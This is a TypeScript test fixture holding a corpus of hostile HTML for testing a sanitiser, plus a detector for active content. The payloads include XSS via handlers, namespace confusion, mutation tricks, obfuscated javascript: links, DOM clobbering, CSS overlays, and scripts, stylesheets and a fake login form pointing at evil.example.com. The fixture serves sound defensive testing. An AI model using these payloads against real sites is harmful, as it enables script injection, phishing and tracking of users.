/**
 * Service markup that tries to run, load, navigate, clobber or cover something, written here for
 * the sanitiser's tests: the unit tests (on the test DOM), the browser test of the sanitiser itself
 * and the browser test of every screen that renders service HTML hold it to the same check.
 *
 * Every payload calls `alert(…)` when it runs: the browser tests trap it, so a payload that fires is
 * seen even where nothing else about it is.
 */
export type HostileClass = 'handlers' | 'namespaces' | 'mutation' | 'clobbering' | 'addresses' | 'escaping-css' | 'embedding'

export type HostilePayload = readonly [name: string, markup: string]

export const HOSTILE_CLASSES: Readonly<Record<HostileClass, readonly HostilePayload[]>> = {
  handlers: [
    ['a script element', '<p>正文</p><script>alert(1)</script>'],
    ['a script with a source', '<script src="https://evil.example.com/x.js"></script><p>正文</p>'],
    ['a script split around a removed script', '<scr<script>x</script>ipt>alert(1)</scr<script>x</script>ipt>'],
    ['a script in upper case with a module type', '<SCRIPT type="module">alert(1)</SCRIPT>'],
    ['an image with an error handler', '<img src=x onerror="alert(1)">'],
    ['an image with a web address and a handler', '<img src="https://cdn.example.com/a.png" onerror="alert(1)" onload="alert(2)">'],
    ['a handler after a slash instead of a space', '<img/src/onerror=alert(1)>'],
    ['a handler behind a tab, a newline and a form feed', '<img src=x\tonerror\n=\falert(1)>'],
    ['a handler whose code is written in entities', '<img src=x onerror="&#97;&#108;&#101;&#114;&#116;&#40;&#49;&#41;">'],
    ['handlers on a paragraph', '<p onclick="alert(1)" onmouseover="alert(2)" onpointerenter="alert(3)">文字</p>'],
    ['a handler that runs when a transition starts', '<p ontransitionstart="alert(1)" style="color: red">您好</p>'],
    ['a handler that runs on a CSS animation', '<div onanimationstart="alert(1)" onanimationend="alert(2)">动画</div>'],
    ['a focus handler with autofocus', '<input autofocus onfocus="alert(1)"><div tabindex="0" autofocus onfocus="alert(2)">x</div>'],
    ['a toggle handler on open details', '<details open ontoggle="alert(1)"><summary>展开</summary>内容</details>'],
    ['a body with a load handler', '<body onload="alert(1)"><p>正文</p></body>'],
    ['a marquee that starts', '<marquee onstart="alert(1)" onfinish="alert(2)">滚动</marquee>'],
    ['a media element whose source fails', '<video><source onerror="alert(1)" src="x"></video><audio src="x" onerror="alert(2)"></audio>'],
    ['a handler name in mixed case', '<p OnClIcK="alert(1)" ONMOUSEOVER="alert(2)">文字</p>'],
    ['a handler on an element that never loads', '<p onbeforematch="alert(1)" hidden="until-found">隐藏</p>'],
    ['a page-wide handler on an element', '<div onvisibilitychange="alert(1)" onfullscreenchange="alert(2)" onreadystatechange="alert(3)" onunhandledrejection="alert(4)">x</div>'],
  ],
  namespaces: [
    ['an SVG with a load handler', '<svg onload="alert(1)"><circle r="4"/></svg>'],
    ['a script inside SVG', '<svg><script>alert(1)</script></svg>'],
    ['an SVG link to a script address', '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="20">点我</text></a></svg>'],
    ['an SVG animation that writes a script address', '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="20">点我</text></a></svg>'],
    ['an SVG set that writes a handler', '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>'],
    ['HTML inside a foreign object', '<svg><foreignObject><img src=x onerror="alert(1)"></foreignObject></svg>'],
    ['a style hidden in SVG', '<svg><style><img src=x onerror=alert(1)></style></svg>'],
    ['an HTML element closing SVG early', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
    ['a style hidden in MathML', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
    ['a MathML link', '<math href="javascript:alert(1)"><mi>x</mi></math>'],
    ['a MathML action with a script address', '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">点我</maction></math>'],
    ['SVG inside MathML inside SVG', '<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=alert(1) src=1>">'],
    ['a heading that moves between namespaces', '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>"></style></h1>'],
    ['nested SVG descriptions', '<svg><desc><svg><style><img src=x onerror=alert(1)></style></svg></desc></svg>'],
    ['CDATA in SVG', '<svg><![CDATA[><img src=x onerror=alert(1)>]]></svg>'],
    ['an SVG picture with a script address', '<svg><image href="javascript:alert(1)"/><use href="data:image/svg+xml,&lt;svg id=\'x\' xmlns=\'http://www.w3.org/2000/svg\'&gt;&lt;image href=\'1\' onerror=\'alert(1)\' /&gt;&lt;/svg&gt;#x"/></svg>'],
  ],
  mutation: [
    ['a picture in a noscript title', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['a style in noscript', '<noscript><style></noscript><img src=x onerror="alert(1)">'],
    ['a template holding script', '<template><script>alert(1)</script><img src=x onerror="alert(2)"></template><p>正文</p>'],
    ['a template in a select', '<select><template><style><!--</style><a rel="--></style></template></select><img src=x onerror=alert(1)>">'],
    ['a style element hiding a picture', '<style><img src=x onerror=alert(1)></style><p>文字</p>'],
    ['an xmp whose content looks like markup', '<xmp><img src=x onerror="alert(1)"></xmp>'],
    ['an xmp closed inside an attribute', '<xmp><p title="</xmp><img src=x onerror=alert(1)>"></xmp>'],
    ['a textarea closed inside an attribute', '<textarea><p title="</textarea><img src=x onerror=alert(1)>"></textarea>'],
    ['a title closed inside an attribute', '<title><p title="</title><img src=x onerror=alert(1)>"></title>'],
    ['a noembed closed inside an attribute', '<noembed><p title="</noembed><img src=x onerror=alert(1)>"></noembed>'],
    ['a noframes closed inside an attribute', '<noframes><p title="</noframes><img src=x onerror=alert(1)>"></noframes>'],
    ['an iframe closed inside an attribute', '<iframe><p title="</iframe><img src=x onerror=alert(1)>"></iframe>'],
    ['a style in a table', '<table><style><img src=x onerror=alert(1)></style></table>'],
    ['nested forms around MathML', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
    ['a comment closed inside an attribute', '<!--<img src="--><img src=x onerror=alert(1)//">'],
    ['a comment that ends early', '<!--><img src=x onerror=alert(1)>-->'],
    ['a processing instruction', '<?xml version="1.0"?><img src=x onerror=alert(1)>'],
    ['a custom element with a handler and is=', '<korvane-x is="script" onclick="alert(1)">自定义</korvane-x><p is="x-y">段落</p>'],
    // Nothing ends plaintext: it stays last, so that it swallows no other payload of its class.
    ['plaintext swallowing the rest', '<p>前</p><plaintext><img src=x onerror=alert(1)>'],
  ],
  clobbering: [
    ['a picture named like a document property', '<img name="cookie" src="https://cdn.example.com/a.png"><img name="getElementById" src="https://cdn.example.com/b.png">'],
    ['a form clobbering its own attributes', '<form id="app" name="attributes"><input name="attributes"><input name="config"></form>'],
    ['an element with the id of the app root', '<div id="app">假应用</div><p id="__KORVANE_BUILD__">构建</p>'],
    ['two links that clobber a nested property', '<a id="defaultView"></a><a id="defaultView" name="location" href="https://evil.example.com/">x</a>'],
    ['an embed and an object named like globals', '<embed name="body"><object id="location" name="top"></object>'],
    ['a picture named like the script being run', '<img id="currentScript" name="currentScript" src="https://cdn.example.com/c.png">'],
    ['an id and a name on ordinary text', '<p id="localStorage" name="navigator">文字</p><span name="fetch">x</span>'],
  ],
  addresses: [
    ['a script link', '<a href="javascript:alert(1)">点我</a>'],
    ['a script link hidden by case and spaces', '<a href=" JaVaScRiPt:alert(1)">点我</a>'],
    ['a script link hidden by entities', '<a href="&#106;avascript:alert(1)">点我</a>'],
    ['a script link in hexadecimal entities without semicolons', '<a href="&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A;alert(1)">点我</a>'],
    ['a script link with padded entities', '<a href="&#0000106&#0000097vascript:alert(1)">点我</a>'],
    ['a script link broken by a tab and a newline', '<a href="java&#9;scr&#10;ipt:alert(1)">点我</a>'],
    ['a script link behind control characters', '<a href="&#1;&#2;javascript:alert(1)">点我</a>'],
    ['a script link with a named colon', '<a href="javascript&colon;alert(1)">点我</a>'],
    ['a script link written as a comment line', '<a href="javascript://%0aalert(1)">点我</a>'],
    ['a VBScript link', '<a href="vbscript:msgbox(1)">点我</a>'],
    ['a data: HTML link', '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
    ['a base64 data: HTML link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
    ['a protocol-relative link', '<a href="//evil.example.com/">别处</a>'],
    ['a backslash-relative link', '<a href="/\\evil.example.com/">别处</a>'],
    ['an app scheme link', '<a href="weixin://dl/business/?t=x">微信</a><a href="intent://x#Intent;scheme=http;end">安卓</a>'],
    ['a file link', '<a href="file:///etc/passwd">文件</a>'],
    ['a phone and a mail link', '<a href="tel:400-800-1234">400-800-1234</a><a href="mailto:kefu@example.com">邮件</a>'],
    ['a picture with a script address', '<img src="javascript:alert(1)"><img src="  jav&#x09;ascript:alert(2)">'],
    ['a picture with a data: HTML address', '<img src="data:text/html,<script>alert(1)</script>">'],
    ['a protocol-relative picture', '<img src="//evil.example.com/track.gif">'],
    ['picture sets and old picture addresses', '<img src="https://cdn.example.com/a.png" srcset="javascript:alert(1) 1x" lowsrc="javascript:alert(2)" dynsrc="javascript:alert(3)" longdesc="javascript:alert(4)" usemap="#m">'],
    ['quotation sources', '<blockquote cite="javascript:alert(1)">引用</blockquote><q cite="data:text/html,x">短引</q>'],
    ['form targets', '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">提交</button><input type="image" src="javascript:alert(3)"></form>'],
    ['embedded object addresses', '<object data="javascript:alert(1)"></object><embed src="javascript:alert(2)"><iframe src="javascript:alert(3)"></iframe>'],
    ['a poster and a table background', '<video poster="javascript:alert(1)"></video><table background="javascript:alert(2)"><tr><td>格</td></tr></table>'],
    ['a ping, a download and a link that would reach back', '<a href="https://example.com/a" ping="https://evil.example.com/p" download="x.exe" target="_top" rel="opener">外链</a>'],
    ['an image map area', '<map name="m"><area href="javascript:alert(1)" shape="rect" coords="0,0,9,9"></map>'],
    ['a manifest and a code base', '<html manifest="https://evil.example.com/m"><object codebase="javascript:alert(1)"></object></html>'],
  ],
  'escaping-css': [
    ['a fixed overlay', '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 9999; background-color: #fff">假弹窗</div>'],
    ['an absolute cover', '<div style="position:absolute;inset:0;z-index:2147483647">遮罩</div>'],
    ['a sticky header', '<div style="position: sticky; top: 0">吸顶</div>'],
    ['position hidden by an escape', '<div style="pos\\ition: fixed; top: 0">转义</div>'],
    ['position hidden by a comment', '<div style="posi/**/tion: fixed; top: 0">注释</div>'],
    ['position written in entities', '<div style="&#112;osition: fixed; top: 0">实体</div>'],
    ['a transform that moves text away', '<div style="transform: translateY(-400px); translate: 0 -400px; scale: 40">上移</div>'],
    ['a negative margin', '<div style="margin-top: -500px">上移</div><p style="margin: -9999px 0 0 -9999px">左上</p>'],
    ['a negative margin on a picture', '<img src="https://cdn.example.com/a.png" style="margin: -800px 0 0 0; float: left">'],
    ['a background picture', '<p style="background-image: url(https://evil.example.com/track.gif)">x</p>'],
    ['a background with a script address', '<p style="background: url(javascript:alert(1)); color: red">x</p>'],
    ['script-era CSS', '<p style="color: expression(alert(1)); behavior: url(x.htc); -moz-binding: url(x.xml#y)">x</p>'],
    ['a value that closes its string', '<p style="font-family: &quot;a;position: fixed&quot;; color: red">x</p>'],
    ['a clip path, mask and filter', '<div style="clip-path: inset(0); mask: none; filter: blur(0); content: \'x\'; mix-blend-mode: difference">x</div>'],
    ['a style element reaching the whole page', '<style>@import url(https://evil.example.com/x.css);*{display:none!important}</style><p>文字</p>'],
    ['a stylesheet link', '<link rel="stylesheet" href="https://evil.example.com/x.css"><p>文字</p>'],
    ['classes of the app\'s own overlays', '<div class="van-overlay van-popup van-toast">借用样式</div>'],
  ],
  embedding: [
    ['an iframe', '<iframe src="https://evil.example.com"></iframe>'],
    ['an iframe with its own document', '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe>'],
    ['an object and an embed', '<object data="https://evil.example.com/x.swf"></object><embed src="https://evil.example.com/x">'],
    ['a form over the page', '<form action="https://evil.example.com"><input name="password"><button>登录</button></form>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example.com">'],
    ['a base element', '<base href="https://evil.example.com/"><a href="x">相对</a>'],
    ['a dialog opened over the app', '<dialog open>假对话框</dialog>'],
    // No frameset: it can only replace a whole document, and service HTML never is one.
    ['a portal', '<portal src="https://evil.example.com"></portal>'],
    ['a slot and a shadow root', '<div><template shadowrootmode="open"><img src=x onerror=alert(1)></template></div>'],
  ],
}

export const HOSTILE_MARKUP: readonly HostilePayload[] = Object.values(HOSTILE_CLASSES).flat()

/**
 * Payloads that are harmless as they stand and aim at sanitisers that match text rather than parse
 * (a comment inside a property name breaks the name for the browser too).
 */
export const INERT_UNTIL_MISHANDLED: ReadonlySet<string> = new Set(['position hidden by a comment'])

/**
 * Names the browser's DOM knows as event handlers and can be missed by enumerating it: these killed
 * Chromium's renderer through its own sanitizer, and some are not on every prototype.
 */
export const EXTRA_HANDLER_NAMES: readonly string[] = [
  'ontransitionstart', 'ontransitionrun', 'ontransitioncancel', 'ontransitionend', 'onvisibilitychange', 'onfullscreenchange',
  'onfullscreenerror', 'onreadystatechange', 'onunhandledrejection', 'onrejectionhandled', 'onstart', 'onfinish', 'onbeforematch',
  'onpointerrawupdate', 'onscrollend', 'oncontentvisibilityautostatechange', 'onbeforetoggle', 'onsecuritypolicyviolation',
]

/** One ordinary element per handler name, each calling the trap with its own name. */
export function handlerMarkup(names: readonly string[]): string {
  return names.map((name) => `<p ${name}="alert('${name}')" style="color: red">${name}</p>`).join('')
}

/**
 * Closes whatever a payload may have left open (a comment, a quoted attribute, a raw-text or
 * foreign element), so that the next payload of a document is parsed from a clean state.
 */
export const CLOSE_ALL = '-->"\'></title></textarea></style></script></xmp></noscript></noembed></noframes></iframe></template></select></svg></math></table></form>'

export interface HostileDocument {
  name: string
  html: string
}

/**
 * The corpus as a screen receives it, one document per class, and one with every handler name on
 * an ordinary element: for screens where each document costs a visit.
 */
export function hostileDocuments(handlerNames: readonly string[]): HostileDocument[] {
  return [
    ...Object.entries(HOSTILE_CLASSES).map(([name, payloads]) => ({ name, html: payloads.map(([, markup]) => markup + CLOSE_ALL).join('\n') })),
    { name: 'every handler name', html: handlerMarkup(handlerNames) },
  ]
}

interface Inspectable {
  innerHTML: string
  querySelectorAll(selector: string): ArrayLike<{
    localName: string
    namespaceURI: string | null
    attributes: ArrayLike<{ name: string; value: string }>
    /** The browser's own reading of the inline style, where it has one: escapes and entities undone. */
    style?: { getPropertyValue(property: string): string }
  }>
}

/**
 * What of the rendered markup could run, load, navigate, clobber or escape its box: active or
 * foreign elements, handlers, ids and names, addresses that are not web addresses (or, for a
 * picture, an inline picture), and styles that lift content out. Empty when the markup is inert.
 * Self-contained (nothing from outside the function), so a page can run it as it is.
 */
export function activeContentIn(host: Inspectable): string[] {
  const ACTIVE = new Set([
    'script', 'style', 'link', 'meta', 'base', 'iframe', 'frame', 'frameset', 'object', 'embed', 'applet', 'portal', 'form', 'input',
    'button', 'textarea', 'select', 'template', 'noscript', 'xmp', 'plaintext', 'noembed', 'noframes', 'title', 'dialog', 'svg', 'math',
    'video', 'audio', 'source', 'track', 'map', 'area', 'slot', 'details',
  ])
  const ADDRESS_ATTRIBUTES = new Set(['href', 'src', 'cite', 'action', 'formaction', 'xlink:href', 'poster', 'data', 'srcset', 'background', 'lowsrc', 'dynsrc', 'longdesc', 'usemap', 'ping', 'manifest', 'codebase', 'srcdoc'])
  const webAddress = (value: string) => /^https?:\/\/[^\s/\\]/i.test(value.trim())
  const escapingStyle =
    /(^|;)\s*(position|inset|z-index|transform|translate|scale|rotate|clip-path|mask|filter|content|behavior|-moz-binding)\s*:|margin[a-z-]*\s*:[^;]*-\d|url\s*\(|expression\s*\(/i
  const found: string[] = []
  for (const node of Array.from(host.querySelectorAll('*'))) {
    const tag = node.localName.toLowerCase()
    if (ACTIVE.has(tag)) found.push(`element ${tag}`)
    else if (node.namespaceURI !== null && node.namespaceURI !== 'http://www.w3.org/1999/xhtml') found.push(`foreign element ${tag}`)
    const style = (property: string) => node.style?.getPropertyValue(property).trim() ?? ''
    if (!['', 'static', 'relative'].includes(style('position')) || !['', 'none'].includes(style('transform'))) {
      found.push(`escaping style position ${style('position')} transform ${style('transform')}`)
    }
    for (const { name: rawName, value } of Array.from(node.attributes)) {
      const name = rawName.toLowerCase()
      if (name.startsWith('on')) found.push(`handler ${name}`)
      else if (name === 'id' || name === 'name' || name === 'is') found.push(`clobbering ${name}=${value}`)
      else if (name === 'class') found.push(`borrowed class ${value}`)
      else if (name === 'style' && escapingStyle.test(value)) found.push(`escaping style ${value}`)
      else if (ADDRESS_ATTRIBUTES.has(name)) {
        const inlinePicture = tag === 'img' && name === 'src' && /^data:image\//i.test(value)
        if (!(name === 'href' || name === 'src' || name === 'cite') || !(webAddress(value) || inlinePicture)) found.push(`address ${name}=${value}`)
      }
    }
  }
  const markup = host.innerHTML.toLowerCase()
  // A script tag in the markup text itself: what a sanitiser that removes once could leave behind.
  if (/<script/.test(markup)) found.push('script markup')
  if (markup.includes('javascript:')) found.push('script address')
  if (markup.includes('data:text')) found.push('HTML address')
  return found
}
